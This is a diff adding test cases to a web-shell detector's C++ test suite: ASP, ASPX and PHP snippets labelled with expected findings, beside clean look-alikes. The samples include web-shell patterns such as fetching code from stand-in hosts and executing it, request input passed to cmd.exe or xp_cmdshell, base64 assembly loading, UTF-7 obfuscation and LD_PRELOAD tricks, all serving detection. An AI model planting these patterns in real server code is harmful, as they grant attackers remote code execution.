@@ -177,6 +177,103 @@ TEST(ShellDetector, LookAlikesStayClean) {
     });
 }
 
+// What classic ASP and ASP.NET pages hide behind a session, a later function, a stream, a stylesheet,
+// a database command, reflection or the page's code page; beside ordinary pages that do the same
+// things with their own data.
+TEST(ShellDetector, AspPagesFollowedThroughTheirOwnMachinery) {
+    ExpectCases({
+        // Code kept in the Session and run from there.
+        {"asp", "<%\nIf Session(\"c\") = \"\" Then Session(\"c\") = mk(p)\nc = Session(\"c\")\nExecute c\n%>",
+         "asp.stored-to-execute"},
+        {"asp", "<% ExecuteGlobal(Application(\"code\")) %>", "asp.stored-to-execute"},
+        // A decoding function read after the Execute that runs what it returns.
+        {"asp", "<%Execute(Dc(\"%119%136\")):Function Dc(s):s=Split(s,\"%\"):For i=1 To UBound(s):Dc=Dc&Chr(s(i)-18):"
+                "Next:End Function%>", "asp.decoded-to-execute"},
+        {"php", "<?php eval(dc('x')); function dc($s) { $o = ''; foreach (str_split($s) as $c) $o .= chr(ord($c) - 1); "
+                "return $o; }", "php.decoded-to-eval"},
+        // A VB function's result follows what it was set to: text fetched over HTTP.
+        {"asp", "<%\nFunction Fetch(u)\nSet h = CreateObject(\"MSXML2.ServerXMLHTTP\")\nh.open \"GET\", u, False\nh.send\n"
+                "Fetch = Conv(h.responseBody)\nEnd Function\nFunction Conv(b)\nConv = b\nEnd Function\n"
+                "code = Fetch(\"http://x/y.txt\")\nExecute code\n%>", "asp.request-to-execute"},
+        // A download saved as a page.
+        {"asp", "<%\nSet x = CreateObject(\"Microsoft.XMLHTTP\")\nx.Open \"GET\", \"http://h/1.txt\", False\nx.Send()\n"
+                "Set s = CreateObject(\"ADODB.Stream\")\ns.Type = 1\ns.Open()\ns.Write(x.responseBody)\n"
+                "s.SaveToFile Server.MapPath(\"t.asp\"), 2\n%>", "asp.download-planted"},
+        {"aspx", "<%@ Page Language=\"C#\" %><% new System.Net.WebClient().DownloadFile(u, Server.MapPath(\"a.aspx\")); %>",
+         "aspx.download-planted"},
+        // A stream saved where the request says (the path is the first argument, the mode the second).
+        {"asp", "<% Set s = CreateObject(\"ADODB.Stream\")\ns.Open\ns.SaveToFile Server.MapPath(Request(\"p\")), 2 %>",
+         "asp.request-to-file"},
+        {"asp", "<%@ codepage=65000%>\n<%e+x-v+x-a+x-l(+x-r+x-e+x-q+x-u+x-e+x-s+x-t+x-(+x-+ACI-c+ACI)+x-)%>", "asp.utf7-page"},
+        {"asp", "<%\nx = \"<xsl:stylesheet xmlns:msxsl=\"\"urn:schemas-microsoft-com:xslt\"\"><msxsl:script language=\"\"JScript\"\" "
+                "implements-prefix=\"\"u\"\">function r(c){return new ActiveXObject('WScript.Shell').Exec(c).StdOut.ReadAll();}"
+                "</msxsl:script></xsl:stylesheet>\"\nd.loadxml(x)\n%>", "asp.xslt-script"},
+        {"asp", "<%@LANGUAGE=\"javascript\"%><%_()(_(1));function _(a){if(a){return Request('_')+''}else{return eval\n}}%>",
+         "asp.eval-alias"},
+        {"aspx", "<% set ms = server.CreateObject(\"MSScriptControl.ScriptControl\")\n"
+                 "ms.ExecuteStatement(\"ev\"&\"al(request(\"\"z\"\"))\") %>", "asp.decoded-to-execute"},
+        {"ashx", "<%@ WebHandler Language=\"C#\" Class=\"H\" %>\nclass H { void P(HttpContext c) { string x = c.Request[\"x\"];\n"
+                 "Process p = new Process(); p.StartInfo.FileName = \"cmd.exe\"; p.Start();\n"
+                 "p.StandardInput.WriteLine(x); } }", "aspx.request-to-process"},
+        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Go() {\n"
+                 "SqlCommand c = new SqlCommand(txtSql.Text, conn); c.ExecuteReader(); }</script>", "aspx.request-to-sql"},
+        {"aspx", "<%@ Page Language=\"C#\" %><% var c = new OleDbCommand(); c.CommandText = \"exec master..xp_cmdshell '\" + "
+                 "Request[\"c\"] + \"'\"; %>", "aspx.request-to-sql"},
+        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Save() {\n"
+                 "var w = new System.IO.StreamWriter(this.txtPath.Text, true); w.Write(this.txtBody.Text); w.Close(); }</script>",
+         "aspx.request-to-file"},
+        {"aspx", "<%@ Page Language=\"C#\" %><% byte[] d = Convert.FromBase64String(Request[\"p\"]);\n"
+                 "object a = typeof(System.Reflection.Assembly).GetMethod(\"Load\", new Type[] { typeof(byte[]) })"
+                 ".Invoke(null, new object[] { d }); %>", "aspx.request-to-assembly"},
+        // Look-alikes.
+        {"asp", "<% Session(\"user\") = Request(\"u\")\nResponse.Write Session(\"user\") %>", ""},
+        {"asp", "<% Execute(Build(\"x\")) : Function Build(s) : Build = \"Call \" & s : End Function %>", ""},
+        {"asp", "<% Set s = CreateObject(\"ADODB.Stream\")\ns.Write(Request.BinaryRead(Request.TotalBytes))\n"
+                "s.SaveToFile Server.MapPath(\"upload/\") & \"\\a.jpg\", 2 %>", ""},
+        {"asp", "<%@ Language=VBScript CodePage=65001 %><% Response.Write \"hi\" %>", ""},
+        {"asp", "<% x = \"<xsl:stylesheet><xsl:template match=\"\"/\"\"><b>cmd.exe</b></xsl:template></xsl:stylesheet>\" %>", ""},
+        {"asp", "<script runat=server language=jscript>var o = {eval: 1}; Response.Write(o.eval);</script>", ""},
+        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Find() {\n"
+                 "var c = new SqlCommand(\"select * from t where name = @n\", conn);\n"
+                 "c.Parameters.AddWithValue(\"@n\", txtName.Text); c.ExecuteReader();\n"
+                 "var d = new SqlCommand(\"select * from t where id = \" + Request[\"id\"], conn); }</script>", ""},
+        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Log() {\n"
+                 "var w = new StreamWriter(Server.MapPath(\"~/logs/\") + txtName.Text + \".log\"); w.Write(txtBody.Text); }</script>",
+         ""},
+        {"aspx", "<%@ Page Language=\"C#\" %><% var m = typeof(Helper).GetMethod(\"Load\"); m.Invoke(null, new object[] { 1 }); %>",
+         ""},
+    });
+}
+
+// PHP sinks reached through what the analysis used to lose: a value appended to after extract(), a
+// variable cleared after use, a counter, a class's property, a replacement run as code, a fetched
+// page, an environment; beside the ordinary code that does the same with its own values.
+TEST(ShellDetector, PhpValuesFollowedToTheirSink) {
+    ExpectCases({
+        {"php", "<?php extract($_POST);\nif ($command == 'ls') $command .= ' -F';\nsystem($command);", "php.request-to-exec"},
+        {"php", "<?php if (!empty($cmd)) { unset($cmd); }\nsystem($cmd . ' 2>&1');", "php.register-globals-to-sink"},
+        {"php", "<?php echo '<pre>'; passthru($cmd);\n$cmd = '';", "php.register-globals-to-sink"},
+        {"php", "<?php for ($o = 0, $e = 'abc', $d = ''; $o < 3; $o++) { $d .= chr(ord($e[$o]) - 1); }\neval($d);",
+         "php.decoded-to-eval"},
+        {"php", "<?php class K { public $x; function f() { $this->x = $_GET['n']; } }\n$k = new K(); $k->f(); $a = $k->x;\n"
+                "preg_replace('/k/e', $a, 'k');", "php.request-to-eval"},
+        {"php", "<?php preg_replace('/0/e', urldecode('%65%76%61%6C%28base64_decode%28%27cGhwaW5mbygpOw%3D%3D%27%29%29%3B'), 0);",
+         "php.decoded-to-eval"},
+        {"php", "<?php class B { function ex($c) { return shell_exec($c); } function go() { echo $this->ex($_POST['c']); } }",
+         "php.request-to-exec"},
+        {"php", "<?php $b = file_get_contents('http://example.com/1.txt'); eval($b);", "php.remote-code"},
+        {"php", "<?php putenv('LD_PRELOAD=/tmp/x.so'); mail('a', 'b', 'c');", "php.ld-preload"},
+        {"php", "<?php $env = array('LD_PRELOAD' => '/tmp/x.so'); proc_open('id', array(), $p, '/tmp', $env);", "php.ld-preload"},
+        // Look-alikes.
+        {"php", "<?php $out = ''; for ($i = 0; $i < 26; $i++) { $out .= chr(65 + $i); } echo $out;", ""},
+        {"php", "<?php $cmd = ''; if ($x) { $cmd .= 'convert'; } exec($cmd);", ""},
+        {"php", "<?php $sql = ''; foreach ($ids as $id) { $sql .= intval($id) . ','; } $db->query($sql);", ""},
+        {"php", "<?php $page = file_get_contents('http://example.com/feed.xml'); echo htmlspecialchars($page);", ""},
+        {"php", "<?php class V { function get() { return $this->name; } } $o = new V(); system($o->path);", ""},
+        {"php", "<?php putenv('LANG=C'); exec('locale', $out);", ""},
+    });
+}
+
 TEST(ShellDetector, ChainShowsTheSourceTheVariablesAndTheSink) {
     const std::string page = "<?php\n$a = $_POST['cmd'];\n$b = 'ls ' . $a;\n\nsystem($b);\n";
     const std::optional<DetectorFinding> f = Judge("php", page);
